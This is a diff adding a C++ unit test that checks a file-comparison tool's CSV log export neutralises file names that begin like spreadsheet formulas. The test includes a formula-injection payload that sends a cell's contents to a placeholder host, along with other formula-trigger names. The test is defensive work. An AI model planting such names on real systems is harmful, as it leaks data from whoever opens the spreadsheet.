@@ -137,6 +137,41 @@ TEST_F(LogExports, BothLogsAreWrittenByteForByteInEachLanguage) {
   }
 }
 
+// Names come from whoever may create files on the share, and the log is opened by someone else in
+// a spreadsheet: a path cell that begins like a formula is written as text.
+TEST_F(LogExports, PathsThatBeginLikeAFormulaAreWrittenAsText) {
+  CultureGuard culture("en-US");
+  const std::string formula = R"(=HYPERLINK("x.invalid?"&A1,"click"))";
+  MakeFolder(src_);
+  MakeFolder(src_ + "/-dir");
+  MakeFile(src_ + "/-dir/in.txt");
+  for (const std::string& name : {formula, std::string("+1"), std::string("@SUM(A1)"), std::string("\tt"),
+                                  std::string("\rr"), std::string("a=1")})
+    MakeFile(src_ + "/" + name);
+  MakeFolder(dst_);
+  ScanSource(model_, src_);
+  model_.SetDestFolderPath(dst_);
+  WaitFor(model_.CompareAsync());
+  Export(true, FakeTopLevel::Local(temp_ / "diff.csv"));
+  const std::string log = ReadWholeFile(temp_ / "diff.csv");
+
+  const std::string quotedFormula = R"(=HYPERLINK(""x.invalid?""&A1,""click""))";
+  const std::string lines[] = {
+      "\"Folder\",\"Source\",\"'-dir\",\"{S}/-dir\",",
+      "\"File\",\"Source\",\"'-dir\\in.txt\",\"{S}/-dir/in.txt\",",
+      "\"File\",\"Source\",\"'" + quotedFormula + "\",\"{S}/" + quotedFormula + "\",",
+      "\"File\",\"Source\",\"'+1\",\"{S}/+1\",",
+      "\"File\",\"Source\",\"'@SUM(A1)\",\"{S}/@SUM(A1)\",",
+      "\"File\",\"Source\",\"'\tt\",\"{S}/\tt\",",
+      "\"File\",\"Source\",\"'\rr\",\"{S}/\rr\",",
+      "\"File\",\"Source\",\"a=1\",\"{S}/a=1\",",
+  };
+  for (const std::string& line : lines) {
+    const std::string expected = "\r\n" + Fill(line, src_, dst_) + "\"\u26A0\uFE0F\",\"Missing in Dest\"\r\n";
+    EXPECT_NE(log.find(expected), std::string::npos) << expected << "\nin\n" << log;
+  }
+}
+
 TEST_F(LogExports, TheCsvExtensionIsAddedUnlessPresent) {
   CultureGuard culture("en-US");
   MakeWideTree(src_, 1, 1);
